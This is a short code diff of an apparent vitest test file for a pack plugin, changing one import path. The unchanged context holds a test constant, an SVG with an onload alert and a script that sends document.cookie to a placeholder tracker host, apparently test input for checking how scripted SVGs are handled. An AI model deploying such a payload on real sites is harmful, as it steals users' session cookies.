@@ -3,7 +3,7 @@ import { join, resolve } from 'node:path';
 import { fileTypeFromBuffer } from 'file-type';
 import { describe, expect, it } from 'vitest';
 import { loadPack } from './pack-plugin';
-import { packFolder, ROOT, SAMPLE_DATA } from './test-pack';
+import { packFolder, ROOT, SAMPLE_DATA } from './pack.fixture';
 
 const SVG_WITH_SCRIPT = `<svg xmlns="http://www.w3.org/2000/svg" width="40" height="40" onload="alert(1)">
   <script>fetch('https://tracker.example.com/?' + document.cookie)</script>
